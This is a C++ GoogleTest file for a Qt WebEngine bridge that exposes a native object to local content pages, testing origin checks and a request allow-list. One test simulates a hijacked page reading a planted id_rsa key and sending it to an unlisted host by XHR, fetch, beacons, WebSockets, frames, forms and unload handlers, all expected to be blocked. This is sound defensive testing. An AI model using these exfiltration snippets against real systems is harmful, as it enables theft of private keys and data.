#include "ordering/windows/custompage.h"
#include "ordering/windows/scriptbridge.h"

#include <QImage>
#include <QWebEngineProfile>
#include <QWebEngineUrlRequestInfo>

#include <gtest/gtest.h>

#include "common/qtapp.h"
#include "common/tempdir.h"
#include "bridgefixture.h"
#include "tools/labserver.h"

namespace fw {
namespace {

namespace fs = std::filesystem;
using fwtest::RunJs;

struct BridgePage {
    BridgePage()
    {
        fwtest::LabApp();
        fs::create_directories(content);
        fwtest::WriteFileBytes(content / "page.htm", "<html><head><title>t</title></head><body>page</body></html>");
        profile = new QWebEngineProfile();
        page = new CCustomWebPage(profile, object, content);
    }
    ~BridgePage()
    {
        delete page;
        delete profile;
    }
    QUrl PageUrl(const char* name = "page.htm") const
    {
        return QUrl::fromLocalFile(QString::fromStdString((content / name).string()));
    }

    fwtest::TempDir dir;
    fs::path content = dir / "content";
    std::shared_ptr<fwtest::CTestObject> object = std::make_shared<fwtest::CTestObject>("top", 2);
    QWebEngineProfile* profile = nullptr;
    CCustomWebPage* page = nullptr;
};

TEST(ScriptBridge, ContentPageCallsMethodsPropertiesSubObjectsAndTextSynchronously)
{
    BridgePage p;
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));

    EXPECT_EQ(RunJs(*p.page, "window.external.twice(21)").toInt(), 42);
    EXPECT_EQ(RunJs(*p.page, "window.external.twice('7')").toInt(), 14);   // coerced to the row's type
    EXPECT_EQ(RunJs(*p.page, "window.external.name").toString(), "top");
    EXPECT_EQ(RunJs(*p.page, "typeof window.external.name").toString(), "string");
    EXPECT_EQ(RunJs(*p.page, "window.external.child.name").toString(), "top.child");
    EXPECT_EQ(RunJs(*p.page, "window.external.child.child.name").toString(), "top.child.child");
    EXPECT_EQ(RunJs(*p.page, "window.external.child.child.child === null").toBool(), true);
    EXPECT_EQ(RunJs(*p.page, "window.external.nothing() === null").toBool(), true);
    // Text crosses both ways as UTF-8 and comes back whole.
    const QString text = QString::fromUtf8("Grüße – 写真 ✓ \"q\" & ?a=b");
    EXPECT_EQ(RunJs(*p.page, "window.external.echo(" + QString::fromUtf8("'Grüße – 写真 ✓ \"q\" & ?a=b'") + ")")
                  .toString(),
              text);
    EXPECT_EQ(p.object->m_strLastEcho, text.toStdString());

    // A waiting member: the page's call blocks, the answer comes from the
    // event loop later, and the script gets it as the call's result.
    EXPECT_EQ(RunJs(*p.page, "(function(){ var a = window.external.later(4); return a + 1; })()").toInt(), 6);

    // The same sub-object is one object for the page (one handle), and a
    // member that is not in the table is no function.
    EXPECT_EQ(RunJs(*p.page, "typeof window.external.child.twice").toString(), "function");
    EXPECT_EQ(RunJs(*p.page, "typeof window.external.missing").toString(), "undefined");
    EXPECT_EQ(p.page->GetBridge()->GetHandleCount(), 3u);   // the object, child, child.child
}

TEST(ScriptBridge, HandedOutObjectsStayAliveWhileThePageHoldsThem)
{
    BridgePage p;
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));
    RunJs(*p.page, "window.kept = window.external.child; true");
    std::weak_ptr<fwtest::CTestObject> child = p.object->m_pChild;
    p.object->m_pChild.reset();   // its owner lets it go (a refreshed list)
    ASSERT_FALSE(child.expired());
    EXPECT_EQ(RunJs(*p.page, "window.kept.name").toString(), "top.child");
    // A new document lets the page's objects go.
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));
    EXPECT_TRUE(child.expired());
}

TEST(ScriptBridge, OnlyContentPagesGetTheExternalObject)
{
    BridgePage p;
    // A page beside the content folder, and one of the lab's server.
    fwtest::WriteFileBytes(p.dir / "outside.htm", "<html><body>outside</body></html>");
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, QUrl::fromLocalFile(QString::fromStdString((p.dir / "outside.htm").string()))));
    EXPECT_NE(RunJs(*p.page, "typeof (window.external && window.external.twice)").toString(), "function");

    CLabServer server;
    ASSERT_TRUE(server.Start());
    server.AddRoute("GET", "/page.htm", [](const LabRequest&, LabAnswer& answer) {
        answer.body = "<html><body>lab</body></html>";
        answer.contentType = "text/html";
    });
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, QUrl(QString::fromStdString(server.Url("/page.htm")))));
    EXPECT_NE(RunJs(*p.page, "typeof (window.external && window.external.twice)").toString(), "function");
    // Even knowing the address, a page of another origin is refused.
    const int calls = p.object->m_nCalls;
    EXPECT_EQ(RunJs(*p.page, "(function(){ try { var x = new XMLHttpRequest();"
                             " x.open('GET', 'fwexternal://00/m/0/twice?a=%5B1%5D', false); x.send();"
                             " return 'answered ' + x.status; } catch (e) { return 'refused'; } })()")
                  .toString(),
              "refused");
    EXPECT_EQ(p.object->m_nCalls, calls);

    // A link out of the content folder by ".." is not a content page either.
    fs::create_directories(p.content / "sub");
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl("sub/../../outside.htm")));
    EXPECT_NE(RunJs(*p.page, "typeof (window.external && window.external.twice)").toString(), "function");
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));
    EXPECT_EQ(RunJs(*p.page, "typeof window.external.twice").toString(), "function");
}

// What a local document may reach: its content folder, the bridge, the
// lab's hosts; pictures of the picture folders as images only.
TEST(ScriptBridge, ReachOfALocalDocument)
{
    using R = QWebEngineUrlRequestInfo;
    fwtest::TempDir dir;
    const fs::path content = dir / "content";
    const std::vector<fs::path> pictures{dir / "Products", dir / "catalogue"};
    fs::create_directories(content / "sub");
    const QStringList lab{"lab.example", "127.0.0.1"};
    auto file = [&](const fs::path& p) { return QUrl::fromLocalFile(QString::fromStdString(p.string())); };
    struct Case {
        QUrl url;
        R::ResourceType type;
        bool may;
    };
    const Case cases[] = {
        {file(content / "page.htm"), R::ResourceTypeMainFrame, true},
        {file(content / "sub" / "lab.css"), R::ResourceTypeStylesheet, true},
        {file(content / "page.htm"), R::ResourceTypeXhr, true},
        {file(dir / "id_rsa"), R::ResourceTypeXhr, false},
        {file(dir / "id_rsa"), R::ResourceTypeImage, false},
        {file(dir / "outside.htm"), R::ResourceTypeMainFrame, false},
        {file(dir / "outside.htm"), R::ResourceTypeSubFrame, false},
        {file(content / "sub/../../id_rsa"), R::ResourceTypeXhr, false},
        {file(dir / "Products" / "Album" / "thumb.jpg"), R::ResourceTypeImage, true},
        {file(dir / "catalogue" / "album.JPG"), R::ResourceTypeImage, true},
        {file(dir / "Products" / "Album" / "product.dat"), R::ResourceTypeImage, false},   // no picture
        {file(dir / "Products" / "thumb.jpg"), R::ResourceTypeXhr, false},
        {file(dir / "Products" / "thumb.jpg"), R::ResourceTypeScript, false},
        {file(dir / "Pictures" / "private.jpg"), R::ResourceTypeImage, false},   // not a picture folder
        {file(dir / "Products/../Pictures/private.jpg"), R::ResourceTypeImage, false},
        {QUrl("fwexternal://0123/m/0/twice?a=%5B1%5D"), R::ResourceTypeXhr, true},
        {QUrl("http://lab.example/calc"), R::ResourceTypeXhr, true},
        {QUrl("https://LAB.example:8443/x.png"), R::ResourceTypeImage, true},
        {QUrl("http://127.0.0.1:9/steal"), R::ResourceTypeXhr, true},
        {QUrl("http://localhost:9/steal"), R::ResourceTypeXhr, false},
        {QUrl("http://evil.example/steal"), R::ResourceTypeImage, false},
        {QUrl("http://lab.example.evil.example/"), R::ResourceTypeXhr, false},
        {QUrl("ftp://lab.example/x"), R::ResourceTypeXhr, false},
        {QUrl("ws://lab.example/x"), R::ResourceTypeXhr, false},
        {QUrl("about:blank"), R::ResourceTypeSubFrame, true},
        {QUrl("data:text/plain,x"), R::ResourceTypeXhr, true},
    };
    for (const Case& c : cases)
        EXPECT_EQ(CPageReach::MayReach(c.url, c.type, content, lab, pictures), c.may) << c.url.toString().toStdString();
    // No lab host configured: no web address at all.
    EXPECT_FALSE(CPageReach::MayReach(QUrl("http://lab.example/calc"), R::ResourceTypeXhr, content, {}, pictures));

    EXPECT_EQ(HostsOfAddresses({"http://Lab.Example:8080/calculate", "https://lab.example/register?x=1",
                                "file:///etc/passwd", "", "not an address", "https://pay.example/"}),
              (QStringList{"lab.example", "pay.example"}));
}

// The review's attack: a content page (one a tampered answer took over) tries
// to read a private file beside the content folder and send it to a server
// the lab did not name. Neither works; the bridge and the lab's server do.
TEST(ScriptBridge, AContentPageReadsNoFileAndPostsToNoUnlistedHost)
{
    BridgePage p;
    CLabServer server;
    ASSERT_TRUE(server.Start());
    server.AddRoute("POST", "/calc", [](const LabRequest&, LabAnswer& a) { a.body = "priced"; });
    fwtest::WriteFileBytes(p.dir / "id_rsa", "-----BEGIN PRIVATE KEY----- secret");
    QImage dot(1, 1, QImage::Format_RGB32);
    dot.fill(Qt::red);
    fs::create_directories(p.dir / "Products");
    ASSERT_TRUE(dot.save(QString::fromStdString((p.content / "dot.png").string())));
    ASSERT_TRUE(dot.save(QString::fromStdString((p.dir / "Products" / "thumb.png").string())));
    ASSERT_TRUE(dot.save(QString::fromStdString((p.dir / "private.png").string())));
    p.page->SetLabHosts({"127.0.0.1"});
    p.page->SetPictureFolders({p.dir / "Products"});
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));

    const QString key = QUrl::fromLocalFile(QString::fromStdString((p.dir / "id_rsa").string())).toString();
    // Reading the file: synchronous XMLHttpRequest and fetch.
    EXPECT_EQ(RunJs(*p.page, "(function(){ try { var x = new XMLHttpRequest(); x.open('GET', '" + key +
                                 "', false); x.send(); return x.responseText; } catch (e) { return 'refused'; } })()")
                  .toString()
                  .toStdString(),
              "refused");
    RunJs(*p.page, "window.got = 'waiting'; fetch('" + key +
                       "').then(function (r) { return r.text(); }).then(function (t) { window.got = t; },"
                       " function () { window.got = 'refused'; }); true");
    ASSERT_TRUE(fwtest::WaitFor([&] { return RunJs(*p.page, "window.got").toString() != "waiting"; }));
    EXPECT_EQ(RunJs(*p.page, "window.got").toString().toStdString(), "refused");
    // Pictures: a saved product's thumbnail shows, a picture elsewhere does not.
    auto picture = [&](const fs::path& file) {
        RunJs(*p.page, "window.shown = 0; var i = new Image(); i.onload = function () { window.shown = i.naturalWidth; };"
                       " i.onerror = function () { window.shown = -1; }; i.src = '" +
                           QUrl::fromLocalFile(QString::fromStdString(file.string())).toString() + "'; true");
        fwtest::WaitFor([&] { return RunJs(*p.page, "window.shown").toInt() != 0; });
        return RunJs(*p.page, "window.shown").toInt();
    };
    EXPECT_EQ(picture(p.dir / "Products" / "thumb.png"), 1);
    EXPECT_EQ(picture(p.dir / "private.png"), -1);
    EXPECT_EQ(picture(p.content / "dot.png"), 1);

    // Sending: every road to a host the lab did not name (the same server
    // under another name), then one to the lab's own.
    const QString unlisted = QString::fromStdString("http://localhost:" + std::to_string(server.Port()));
    RunJs(*p.page, "(function(){"
                   " try { var x = new XMLHttpRequest(); x.open('POST', '" + unlisted + "/steal-xhr', true);"
                   " x.send('key'); } catch (e) {}"
                   " fetch('" + unlisted + "/steal-fetch', {method: 'POST', mode: 'no-cors', body: 'key'})"
                   ".catch(function () {});"
                   " new Image().src = '" + unlisted + "/steal-image?k=key';"
                   " try { navigator.sendBeacon('" + unlisted + "/steal-beacon', 'key'); } catch (e) {}"
                   " try { new WebSocket('" + QString(unlisted).replace("http:", "ws:") + "/steal-socket'); } catch (e) {}"
                   " var f = document.createElement('iframe'); f.src = '" + unlisted + "/steal-frame';"
                   " document.body.appendChild(f);"
                   " var x2 = new XMLHttpRequest(); x2.open('POST', '" + QString::fromStdString(server.Url("/calc")) +
                   "', true); x2.send('order'); return true; })()");
    ASSERT_TRUE(server.WaitForRequests(1, 60000));
    // A form sent by the page takes the main frame to the host: stopped too.
    RunJs(*p.page, "var form = document.createElement('form'); form.method = 'POST'; form.action = '" + unlisted +
                       "/steal-form'; document.body.appendChild(form); form.submit(); true");
    fwtest::WaitFor([] { return false; }, 1000);
    bool calculated = false;
    for (const LabRequest& r : server.Requests()) {
        EXPECT_EQ(r.path.find("/steal"), std::string::npos) << r.path;
        calculated = calculated || (r.path == "/calc" && r.body == "order");
    }
    EXPECT_TRUE(calculated);
    // The page is still there, and so is its bridge.
    EXPECT_EQ(p.page->url(), p.PageUrl());
    EXPECT_EQ(RunJs(*p.page, "window.external.twice(21)").toInt(), 42);
    EXPECT_EQ(RunJs(*p.page, "window.external.later(1)").toInt(), 2);

    // A page of the lab in a frame of the content page, driven by it.
    server.AddRoute("GET", "/lab.htm", [](const LabRequest&, LabAnswer& a) {
        a.body = "<html><body>lab</body></html>";
        a.contentType = "text/html";
    });
    RunJs(*p.page, "window.framed = 'waiting'; var lf = document.createElement('iframe');"
                   " lf.onload = function () { try { var d = lf.contentWindow.document;"
                   " var s = d.createElement('script'); s.textContent = \"new Image().src = '" + unlisted +
                       "/steal-via-frame';\"; d.body.appendChild(s); window.framed = 'driven'; }"
                   " catch (e) { window.framed = 'refused'; } };"
                   " lf.src = '" + QString::fromStdString(server.Url("/lab.htm")) + "'; document.body.appendChild(lf); true");
    ASSERT_TRUE(fwtest::WaitFor([&] { return RunJs(*p.page, "window.framed").toString() != "waiting"; }));

    // Leaving: while the program loads the lab's page, the content page's
    // last handlers run, and still reach nothing.
    RunJs(*p.page, "function leave() { var k = 'none';"
                   " try { var x = new XMLHttpRequest(); x.open('GET', '" + key + "', false); x.send(); k = x.responseText; }"
                   " catch (e) {}"
                   " navigator.sendBeacon('" + unlisted + "/steal-unload', k);"
                   " new Image().src = '" + unlisted + "/steal-unload-image?k=' + encodeURIComponent(k); }"
                   " window.addEventListener('pagehide', leave); window.addEventListener('unload', leave); true");
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, QUrl(QString::fromStdString(server.Url("/lab.htm")))));
    fwtest::WaitFor([] { return false; }, 1000);
    for (const LabRequest& r : server.Requests())
        EXPECT_EQ(r.path.find("/steal"), std::string::npos) << r.path;
}

TEST(ScriptBridge, ContextMenuRule)
{
    EXPECT_EQ(ContextMenuRule(false, false), ContextMenuChoice::None);
    EXPECT_EQ(ContextMenuRule(true, false), ContextMenuChoice::CopySelectAll);
    EXPECT_EQ(ContextMenuRule(false, true), ContextMenuChoice::EngineMenu);
    EXPECT_EQ(ContextMenuRule(true, true), ContextMenuChoice::EngineMenu);
}

} // namespace
} // namespace fw
